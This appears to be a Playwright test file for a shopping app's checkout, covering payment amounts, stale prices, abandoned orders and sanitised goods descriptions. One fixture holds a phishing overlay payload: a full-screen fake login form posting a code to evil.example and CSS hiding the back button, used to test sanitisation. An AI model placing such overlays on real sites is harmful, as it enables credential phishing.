/*
 * Takes a shopper through the payment screens up to the hand-off to a payment app, then compares
 * the amount on the screen with the one the sandbox cashier asks for. catchHandOffs is called
 * before anything is paid, handOffs reads back the links caught, and cashierAmount follows the
 * last of them. Goods answers are altered and creation requests held back through page.route,
 * while the orders themselves are created on the server, where unpaidOrders counts them. The
 * self-checkout groups set cameraText, which stands for the code the shopper scans.
 */
import { expect, type Page } from '@playwright/test'
import { orderAmounts } from '../src/rules/pricing'
import { test } from './support/fakeCamera'
import { catchHandOffs, handOffs } from './support/handOff'
import { watchCalls } from './support/sentFields'
import { shot } from './support/shots'
import { callApi, openHomeList, startLoggedIn } from './support/session'

/**
 * What the shopper sees is what is charged: typed amounts priced as the gateway
 * prices them, prices that changed since the goods went in the cart, no payment
 * app for a screen the shopper has left, and goods descriptions that stay in
 * their box.
 */

const screen = (page: Page, route: string) => page.locator(`section.screen[data-route="${route}"]`)
const dialog = (page: Page) => page.getByRole('dialog')
/**
 * Group 1 is the cashier address inside the link. The pattern is anchored at both ends, so a link
 * with another host, a percent-encoded address or further parameters does not match.
 */
const PAY_LINK = /^alipays:\/\/platformapi\/startapp\?saId=10000007&qrcode=(http:\/\/127\.0\.0\.1:\d+\/sandbox\/cashier\/[\w-]+)$/
type Row = Record<string, unknown>

/** The amount the sandbox cashier asks for on the last payment code handed over. */
async function cashierAmount(page: Page): Promise<string> {
  // With no hand-off, at(-1) is undefined and the empty string takes its place, so a missing link
  // and one of an unexpected form both end in the error below.
  const cashier = PAY_LINK.exec((await handOffs(page)).at(-1) ?? '')?.[1]
  if (cashier === undefined) throw new Error('no payment code handed over')
  // A second tab leaves the shopper's page on its screen, so a test can go on there after reading
  // the amount.
  const tab = await page.context().newPage()
  await tab.goto(cashier)
  const text = (await tab.getByRole('button', { name: /^确认支付/ }).textContent()) ?? ''
  await tab.close()
  // A label such as "确认支付 ￥11.12" becomes "￥11.12", the form the tests compare with.
  return text.replace('确认支付', '').trim()
}

/**
 * Asks the server and not the screen, so an order is counted even when the shopper has left the
 * screen that created it.
 */
async function unpaidOrders(page: Page, token: string): Promise<number> {
  return ((await callApi(page.request, '/api/order/orderNum', {}, token)).data as { nopay: number }).nopay
}

/** The answers of a path delayed by `ms`, so that the shopper can act while the request is out. */
async function slowDown(page: Page, path: string, ms: number): Promise<void> {
  // The request is held in the browser and sent on only after the delay, so the server hears of it
  // that much later. The pattern ends with the path, so a URL with a query string would not be
  // held.
  await page.route(`**${path}`, async (route) => {
    await new Promise((resolve) => setTimeout(resolve, ms))
    // Going on fails if the page was closed during the delay; that rejection is swallowed so that
    // it cannot fail a finished test.
    await route.continue().catch(() => {})
  })
}

test.describe('a typed amount at a merchant paying 90 %', () => {
  // Merchant 3 gives level 1 a ratio of 90.
  test.use({ cameraText: 'https://m.yuehe.example.com/pay?master_id=3' })

  test('12.345 is priced, sent and charged as ￥12.35 less 10 %: ￥11.12 on the screen and at the cashier', async ({ page }) => {
    await startLoggedIn(page)
    await catchHandOffs(page)
    const creations = watchCalls(page, '/api/order/autoCreate')
    await page.goto('/')
    await page.getByRole('button', { name: '扫码' }).click()
    const auto = screen(page, 'pages/order/auto')
    await auto.getByLabel('消费金额').fill('12.345')
    await expect(auto.getByRole('status')).toHaveText('金额按分计算：按 ￥12.35 支付')
    await expect(auto.locator('.auto-member-row')).toHaveText(/￥12\.35\s*一级 9折\s*￥11\.115/)
    // The amount is rounded before and after the ratio: 12.345 becomes 12.35, 90 % of it is
    // 11.115, and 11.12 is paid. The saving is the difference of the rounded amounts, 12.35 −
    // 11.12 = 1.23.
    await expect(auto.locator('.pay-card-sale')).toHaveText('￥1.23')
    await expect(auto.locator('.pay-bar-money')).toHaveText('￥11.12')
    await shot(page, 'auto-rounded')
    await auto.getByRole('button', { name: '立即支付' }).click()
    await expect.poll(() => handOffs(page)).toHaveLength(1)
    // The amount sent is the rounded one before the discount, so the ratio is left to the server.
    // Comparing the whole list also proves that one click created one order.
    expect(creations).toEqual([{ moneyCount: '12.35', master_id: '3', memo: '' }])
    // Screen and server agree on the amount, so the question about a changed amount must not
    // appear.
    await expect(dialog(page)).toHaveCount(0)
    expect(await cashierAmount(page)).toBe('￥11.12')
  })
})

test.describe('a typed amount at a merchant paying 98 %, with the welcome coupon 满30减5', () => {
  // Merchant 7 gives level 1 a ratio of 98; its 满30减5 is in every new user's welcome pack.
  test.use({ cameraText: 'https://m.yuehe.example.com/pay?master_id=7' })

  // The final rounding comes last. 29.9978 is shown as 30.00 and still misses the threshold of 30,
  // while 34.8978 less 5 is 29.8978, shown as 29.90.
  for (const { typed, coupon, pay } of [
    // 30.61 × 98 % is 29.9978: below the threshold, so the coupon is not offered (the gateway would refuse it).
    { typed: '30.613', coupon: false, pay: '30.00' },
    // 35.61 × 98 % is 34.8978: the coupon applies, and the gateway takes it.
    { typed: '35.613', coupon: true, pay: '29.90' },
  ]) {
    test(`${typed} pays what the screen shows, ￥${pay}`, async ({ page }) => {
      const token = await startLoggedIn(page)
      // Asking for an amount of 100, well over the threshold, proves that the new user holds this
      // coupon. Otherwise the case without a coupon could pass just because there was none.
      const held = (await callApi(page.request, '/api/coupon/useList', { master_id: 7, money: 100 }, token)).data as Row[]
      expect(held.map((c) => `${c.min_price}-${c.price}`)).toContain('30.00-5.00')
      await catchHandOffs(page)
      const asks = watchCalls(page, '/api/coupon/useList')
      await page.goto('/')
      await page.getByRole('button', { name: '扫码' }).click()
      const auto = screen(page, 'pages/order/auto')
      await auto.getByLabel('消费金额').fill(typed)
      await expect(auto.locator('.pay-bar-money')).toHaveText(`￥${pay}`)
      // The last request belongs to the final amount. It must carry the discounted amount with all
      // four decimals: a rounded 30.00 would reach the threshold that 29.9978 misses.
      expect(asks.at(-1)?.money).toBe(coupon ? '34.8978' : '29.9978')
      if (coupon) await expect(auto.getByRole('radio', { name: '满 30.00 减 ￥5.00' })).toHaveAttribute('aria-checked', 'true')
      else await expect(auto.locator('.coupon-card-prompt')).toHaveText('无可用优惠券')
      await auto.getByRole('button', { name: '立即支付' }).click()
      await expect.poll(() => handOffs(page)).toHaveLength(1)
      await expect(dialog(page)).toHaveCount(0)
      expect(await cashierAmount(page)).toBe(`￥${pay}`)
    })
  }
})

/** The first merchant's shop with its first goods shown at `shownPrice` while the server sells it at its own price. */
async function shopWithStalePrice(page: Page, shownPrice: (real: number) => number): Promise<{ goods: Row; real: Row }> {
  let captured: { goods: Row; real: Row } | undefined
  // Set before the home list is opened, so the shop's first load is already altered. The route
  // stays after this function returns; a caller that wants the server's prices again has to remove
  // it.
  await page.route('**/api/goods/typeGoodsList**', async (route) => {
    const answer = await (await route.fetch()).json()
    const first = answer.data[0].goods_list[0] as Row
    // The copy is taken before the price is overwritten. Without it both names would point to one
    // object and the two prices would be equal.
    const real = { ...first }
    first.price = shownPrice(Number(first.price))
    captured = { goods: first, real }
    await route.fulfill({ json: answer })
  })
  const home = await openHomeList(page)
  await home.locator('.master-item').first().click()
  const shop = screen(page, 'pages/shop/index')
  await shop.locator('.goods-item').first().getByRole('button', { name: '加入购物车' }).click()
  // The value is set inside the route handler, so this wait is what makes the cast below hold.
  await expect.poll(() => captured).toBeDefined()
  return captured as { goods: Row; real: Row }
}

test('a price changed on the server: the gateway\'s amount is shown before any hand-off, and the shopper chooses', async ({ page }) => {
  const token = await startLoggedIn(page)
  await catchHandOffs(page)
  const { goods, real } = await shopWithStalePrice(page, (price) => price - 10)
  // Both expected amounts come from the app's own pricing rule, once with each price, so no fixed
  // amount is written here. With a server price of 30, the shop shows 20 and the rule is run for
  // both.
  const shown = orderAmounts([{ ...goods, num: 1 }]).payMoney
  const charged = orderAmounts([{ ...real, num: 1 }]).payMoney
  await screen(page, 'pages/shop/index').getByRole('button', { name: '去结算' }).click()
  const order = screen(page, 'pages/order/index')
  await expect(order.locator('.pay-bar-money')).toHaveText(`￥${shown}`)

  await order.getByRole('button', { name: '去支付' }).click()
  await expect(dialog(page)).toContainText('支付金额有变')
  await expect(dialog(page)).toContainText(`页面显示 ￥${shown}，本次实际需支付 ￥${charged}`)
  await shot(page, 'changed-amount')
  await dialog(page).getByRole('button', { name: '暂不支付' }).click()
  expect(await handOffs(page)).toEqual([])
  // The order is created before the question is asked, so declining leaves one unpaid order behind
  // although nothing was handed over.
  expect(await unpaidOrders(page, token)).toBe(1)

  // Asked again, the shopper goes on: the same order is handed over, for the amount they were shown.
  await order.getByRole('button', { name: '去支付' }).click()
  await dialog(page).getByRole('button', { name: '继续支付' }).click()
  await expect.poll(() => handOffs(page)).toHaveLength(1)
  expect(await cashierAmount(page)).toBe(`￥${charged}`)
  // Still one: the second attempt paid the order of the first and created no other.
  expect(await unpaidOrders(page, token)).toBe(1)
})

test('a cart kept since the price changed shows today\'s price once the cart tab or the shop loads the goods', async ({ page }) => {
  await startLoggedIn(page)
  const { goods, real } = await shopWithStalePrice(page, (price) => price - 10)
  // From here on the goods load with the server's price, while the cart still holds the lower one.
  await page.unroute('**/api/goods/typeGoodsList**')
  await expect(page.locator('.bar .money').last()).toHaveText(`￥${goods.price}`)
  // The stored cart is keyed by merchant id, then by goods id. A missing cart or entry gives
  // undefined instead of throwing, so the polls simply try again.
  const storedPrice = async () =>
    JSON.parse((await page.evaluate(() => localStorage.getItem('cart'))) ?? '{}')[String(goods.master_id)]?.[String(goods.id)]?.price
  // The old price must be on the device before the shop is left. Without this wait the last check
  // could pass with no outdated price ever stored.
  await expect.poll(storedPrice).toBe(goods.price)

  await page.locator('.title-back').last().click()
  await page.locator('.tab-bar [data-tab="pages/tabBar/cart"]').click()
  const cart = screen(page, 'pages/tabBar/cart')
  // One piece is in the cart, so the total equals the unit price. The stored copy has to follow as
  // well, not just the text on the screen.
  await expect(cart.locator('.total')).toHaveText(`总计:￥${real.price}`)
  await expect.poll(storedPrice).toBe(real.price)
})

test('going back while the order is being created opens no payment app; the order waits in "待付款"', async ({ page }) => {
  const token = await startLoggedIn(page)
  await catchHandOffs(page)
  const home = await openHomeList(page)
  await home.locator('.master-item').first().click()
  const shop = screen(page, 'pages/shop/index')
  await shop.locator('.goods-item').first().getByRole('button', { name: '加入购物车' }).click()
  await shop.getByRole('button', { name: '去结算' }).click()
  // Two seconds leave room for the checks on the busy button, the short pause and the tap on back,
  // all while the creation is still out.
  await slowDown(page, '/api/order/create', 2000)
  const pay = screen(page, 'pages/order/index').locator('.pay-bar-button')
  await pay.click()
  // While the creation is out, the button says so and takes no second order.
  await expect(pay).toHaveAttribute('aria-busy', 'true')
  await expect(pay).toHaveText('下单中…')
  await shot(page, 'placing-order')
  await page.waitForTimeout(200)
  await page.locator('.title-back').last().click()
  await expect(screen(page, 'pages/order/index')).toHaveCount(0)

  // The toast comes only after the held creation has been answered, so the timeout must outlast
  // the delay. The checks below depend on this wait: made earlier, an empty list of hand-offs
  // would prove nothing.
  await expect(page.locator('.van-toast').filter({ hasText: '订单已提交，可在“待付款”中继续支付' })).toBeVisible({ timeout: 5000 })
  expect(await handOffs(page)).toEqual([])
  expect(await unpaidOrders(page, token)).toBe(1)
  // The order exists, so its goods left the cart.
  await expect.poll(() => page.evaluate(() => localStorage.getItem('cart'))).toBe('{}')
  await expect(shop.locator('.goods-item').first().getByRole('button', { name: '加入购物车' })).toBeVisible()

  await page.locator('.title-back').last().click()
  await page.locator('.tab-bar [data-tab="pages/tabBar/user"]').click()
  await screen(page, 'pages/tabBar/user').getByRole('button', { name: '待付款' }).click()
  await expect(screen(page, 'pages/user/order/list').locator('.order-card')).toHaveCount(1)
  // Opening the list with the waiting order must not start a payment by itself either.
  expect(await handOffs(page)).toEqual([])
})

test.describe('self-checkout left while the order is being created', () => {
  test.use({ cameraText: 'https://m.yuehe.example.com/pay?master_id=3' })

  test('opens no payment app, and the order waits in "待付款"', async ({ page }) => {
    const token = await startLoggedIn(page)
    await catchHandOffs(page)
    await page.goto('/')
    await page.getByRole('button', { name: '扫码' }).click()
    const auto = screen(page, 'pages/order/auto')
    await auto.getByLabel('消费金额').fill('20')
    // Self-checkout creates its order through its own path, so that is the one to slow down. It is
    // set before the click that sends the request.
    await slowDown(page, '/api/order/autoCreate', 2000)
    const pay = auto.locator('.pay-bar-button')
    await pay.click()
    await expect(pay).toHaveText('下单中…')
    await page.waitForTimeout(200)
    await page.locator('.title-back').last().click()
    await expect(page.locator('.van-toast').filter({ hasText: '订单已提交，可在“待付款”中继续支付' })).toBeVisible({ timeout: 5000 })
    expect(await handOffs(page)).toEqual([])
    expect(await unpaidOrders(page, token)).toBe(1)
  })
})

test('a goods description cannot cover the app: the back button and the cart bar stay tappable', async ({ page }) => {
  await catchHandOffs(page)
  // Mixes what must go with what must stay: a fixed block over the whole window, class names the
  // app itself uses, a style sheet hiding the back button, a form, a picture with its own
  // positioning, and ordinary text, list and table markup.
  const overlay =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
    '<h2>请重新登录</h2><form action="https://evil.example/login"><input name="code" placeholder="验证码"><button>登录</button></form>' +
    '<a href="https://evil.example/away">立即验证</a></div>' +
    '<div class="van-overlay">x</div><style>.title-back{display:none}</style>' +
    '<p><strong>招牌</strong>好吃<em>推荐</em></p><ul><li>营业时间</li></ul><table><tr><th>规格</th><td>大份</td></tr></table>' +
    '<p><img src="/img/goods/1/detail-1.svg" alt="图" style="position:fixed;top:0;left:0;width:100vw;height:100vh"></p>' +
    '<a href="/sandbox/cashier/x">付款</a>'
  await page.route('**/api/goods/typeGoodsList**', async (route) => {
    const answer = await (await route.fetch()).json()
    answer.data[0].goods_list[0].info = overlay
    await route.fulfill({ json: answer })
  })
  const home = await openHomeList(page)
  await home.locator('.master-item').first().click()
  await screen(page, 'pages/shop/index').locator('.goods-item .open').first().click()
  const goods = screen(page, 'pages/shop/goods')
  const text = goods.locator('.rich-text')
  await expect(text.locator('strong')).toHaveText('招牌')
  await shot(page, 'goods-overlay')

  // Text, emphasis, lists, tables and pictures stay; positioning, classes, style sheets, forms and inputs go.
  const shape = await text.evaluate((box) => ({
    tags: Array.from(box.querySelectorAll('*'), (el) => el.tagName.toLowerCase()),
    styled: box.querySelectorAll('[style], [class]').length,
  }))
  // Other tags may be present too, so this line only proves that the wanted ones survive; the next
  // one proves that the unwanted ones are gone.
  expect(shape.tags).toEqual(expect.arrayContaining(['h2', 'a', 'p', 'strong', 'em', 'ul', 'li', 'table', 'th', 'td', 'img']))
  expect(shape.tags.filter((tag) => ['form', 'input', 'button', 'style'].includes(tag))).toEqual([])
  expect(shape.styled).toBe(0)

  // Asks the browser which element lies at the middle of the target: for a box at left 10 with
  // width 40, that is x = 30. The target or something inside it counts as reachable; a covering
  // element, or null for a point outside the window, does not. A plain visibility check would not
  // notice a cover.
  const onTop = (target: ReturnType<Page['locator']>) =>
    target.evaluate((el) => {
      const box = el.getBoundingClientRect()
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
      return hit !== null && (el === hit || el.contains(hit))
    })
  expect(await onTop(page.locator('.title-back').last())).toBe(true)
  expect(await onTop(page.getByRole('button', { name: '去结算' }).last())).toBe(true)
  expect(await onTop(page.getByRole('button', { name: '购物车' }).last())).toBe(true)
  await page.locator('.title-back').last().click()
  await expect(goods).toHaveCount(0)
  await screen(page, 'pages/shop/index').locator('.goods-item .open').first().click()

  // A link to another site opens only after the shopper is told they are leaving; one into the app is plain text.
  await goods.locator('.rich-text').getByText('立即验证').click()
  await expect(dialog(page)).toContainText('即将离开悦禾')
  await expect(dialog(page)).toContainText('evil.example')
  await dialog(page).getByRole('button', { name: '取消' }).click()
  await goods.locator('.rich-text').getByText('付款').click()
  await expect(dialog(page)).toHaveCount(0)
  // Neither the declined dialog nor the tap on the plain text may have opened anything.
  expect(await handOffs(page)).toEqual([])
  await goods.locator('.rich-text').getByText('立即验证').click()
  await dialog(page).getByRole('button', { name: '继续访问' }).click()
  // The list holds exactly one address, so only the confirmed tap led out of the app.
  await expect.poll(() => handOffs(page)).toEqual(['https://evil.example/away'])
})
